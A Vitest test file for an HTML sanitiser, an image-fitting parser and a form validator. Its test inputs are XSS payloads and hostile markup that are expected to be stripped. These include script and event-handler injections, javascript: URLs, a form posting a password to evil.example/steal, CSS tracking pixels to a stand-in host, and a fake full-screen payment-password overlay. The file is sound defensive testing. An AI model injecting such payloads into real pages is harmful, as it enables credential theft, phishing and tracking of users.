import { describe, expect, it } from 'vitest'
import { sanitizeHtml } from './sanitize'
import { htmlParser } from './htmlParser'
import { formChecker } from './formChecker'

describe('sanitizeHtml and htmlParser', () => {
  it.each([
    ['<p>a<script>alert(1)</script></p>', '<p>a</p>'],
    ['<img src="x.png" onerror="alert(1)">', '<img src="x.png">'],
    ['<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['<a href="JaVaScRiPt:alert(1)">x</a>', '<a>x</a>'],
    ['<div onclick="steal()" style="color:red">t</div>', '<div style="color:red">t</div>'],
    ['<iframe srcdoc="<b>x</b>"></iframe>ok', 'ok'],
    ['<p>ok</p><style>body{display:none}</style>', '<p>ok</p>'],
    ['<svg><script>alert(1)</script></svg>', '<svg></svg>'],
  ])('%s', (input, out) => {
    expect(sanitizeHtml(input)).toBe(out)
  })

  it('keeps ordinary rich text and fits pictures', () => {
    expect(sanitizeHtml('<p><b>粗</b><a href="https://a.example/x">链接</a></p>')).toBe('<p><b>粗</b><a href="https://a.example/x">链接</a></p>')
    expect(htmlParser('<img src="a.png" onerror="x()">')).toBe('<img src="a.png" style="max-width:100%;height:auto;display:block;">')
    expect(htmlParser('<img style="border:1px solid;margin:0 auto" src="b.png">')).toBe('<img style="max-width:100%;height:auto;display:block;margin:0 auto" src="b.png">')
    expect(htmlParser(null)).toBe('')
    expect(htmlParser('<p>说明</p><img src="c.png">')).toBe('<p>说明</p><img src="c.png" style="max-width:100%;height:auto;display:block;">')
    // the sanitiser alone leaves pictures as they are
    expect(sanitizeHtml('<img src="a.png">')).toBe('<img src="a.png">')
  })

  // markup that reads as harmless text inside an attribute must stay text, whatever the DOM's
  // serialiser does with "<" in attribute values (happy-dom, like older phone engines, keeps it)
  it.each([
    ['<details open title="<img ontoggle=alert(1)>">x</details>'],
    ['<p title="<img src=x onerror=alert(1)>">x</p>'],
    ['<a title=\'<img style="" onerror=alert(1)>\'>x</a>'],
  ])('%s gains no live handler on its way to the screen', (input) => {
    for (const out of [sanitizeHtml(input), htmlParser(input)]) {
      const host = document.createElement('div')
      host.innerHTML = out
      const handlers = [...host.querySelectorAll('*')].flatMap((el) => [...el.attributes].map((a) => a.name)).filter((n) => n.startsWith('on'))
      expect(handlers).toEqual([])
    }
  })

  it.each([
    ['<form action="https://evil.example/steal"><input name="pw"><button>登录</button></form>ok', '登录ok'],
    ['<a href="data:text/html,<script>alert(1)</script>">x</a>', '<a>x</a>'],
    ['<button formaction="https://evil.example">x</button>', 'x'],
    // the node right after a removed one is checked too
    ['<object></object><script>alert(1)</script>ok', 'ok'],
    ['<style></style><img src="x" onerror="alert(1)">', '<img src="x">'],
    // (each frame with a srcdoc: the test DOM loads no frame page, and says so for a bare one)
    ['<iframe srcdoc=""></iframe><iframe srcdoc="x"></iframe><object></object><object></object><svg onload="alert(1)"></svg>', '<svg></svg>'],
    ['<base href="https://evil.example/">ok', 'ok'],
    ['<meta http-equiv="refresh" content="0;url=https://evil.example">ok', 'ok'],
    ['<link rel="stylesheet" href="https://evil.example/x.css">ok', 'ok'],
    ['<object data="x.swf"></object><embed src="x.swf">ok', 'ok'],
    ['<div data-x="1" srcdoc="<b>x</b>">ok</div>', '<div>ok</div>'],
  ])('%s is stripped to %s', (input, out) => {
    expect(sanitizeHtml(input)).toBe(out)
  })

})

describe('inline styles of rich text', () => {
  it.each([
    // a layer over the whole app, navigation bar included
    ['<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">请输入支付密码</div>', '<div>请输入支付密码</div>'],
    ['<div style="position: absolute; inset: 0; transform: translateY(-200px)">x</div>', '<div>x</div>'],
    // every view reported to another host
    ['<p style="background:url(https://evil.example/px?v=1)">x</p>', '<p>x</p>'],
    ['<p style="background-image:image-set(\'https://evil.example/a.png\' 1x)">x</p>', '<p>x</p>'],
    ['<p style="background-color:URL(https://evil.example/a)">x</p>', '<p>x</p>'],
    ['<p style="color:red;background-color:\\75rl(https://evil.example/a)">x</p>', '<p style="color:red">x</p>'],
    ['<p style="width:expression(alert(1))">x</p>', '<p>x</p>'],
    ['<p style="color:var(--x);font-size:14px !important">x</p>', '<p>x</p>'],
    ['<p style="color:red/**/;margin-top:-300px;text-indent:-9999px">x</p>', '<p>x</p>'],
    ['<table background="https://evil.example/bg.png"><tbody><tr><td>x</td></tr></tbody></table>', '<table><tbody><tr><td>x</td></tr></tbody></table>'],
    ['<svg><rect fill="url(https://evil.example/p.svg#a)"></rect></svg>', '<svg><rect></rect></svg>'],
  ])('%s keeps nothing that covers or fetches', (input, out) => {
    expect(sanitizeHtml(input)).toBe(out)
  })

  it('keeps the typographic styles as they are written, and a picture its size', () => {
    expect(sanitizeHtml('<p style="width:100px"><img src="e.svg" style="height:20px;width:20px;margin-left:20px;position:fixed"></p>')).toBe('<p><img src="e.svg" style="height:20px;width:20px;margin-left:20px"></p>')
    expect(sanitizeHtml('<p style="COLOR: #333; font-size:14px; font-weight:bold; text-align:center; line-height:1.5; letter-spacing:1px; margin:10px 0; padding-left:2em; background-color:rgba(0, 0, 0, .1); font-family:\'PingFang SC\', sans-serif">t</p>'))
      .toBe('<p style="color:#333;font-size:14px;font-weight:bold;text-align:center;line-height:1.5;letter-spacing:1px;margin:10px 0;padding-left:2em;background-color:rgba(0, 0, 0, .1);font-family:\'PingFang SC\', sans-serif">t</p>')
  })
})

describe('formChecker', () => {
  const rules = [
    { name: 'name', checkType: 'required', errorMsg: '请输入姓名' },
    { name: 'name', checkType: 'lengthMin', checkRule: 2, errorMsg: '收货人姓名最少两个字符' },
    { name: 'mobile', checkType: 'phoneno', errorMsg: '请输入正确的手机号' },
    { name: 'code', checkType: 'reg', checkRule: '^\\d{4}$', errorMsg: '验证码错误' },
  ]
  it.each([
    [{ name: '', mobile: '13800138000', code: '1234' }, '请输入姓名'],
    [{ name: '张', mobile: '13800138000', code: '1234' }, '收货人姓名最少两个字符'],
    [{ name: '张三', mobile: '1380013800', code: '1234' }, '请输入正确的手机号'],
    [{ name: '张三', mobile: '13800138000', code: '12a4' }, '验证码错误'],
    [{ name: '张三', mobile: '13800138000', code: '1234' }, ''],
  ])('%j -> %j', (data, error) => {
    expect(formChecker.check(data, rules)).toBe(error === '')
    expect(formChecker.error).toBe(error)
  })
})
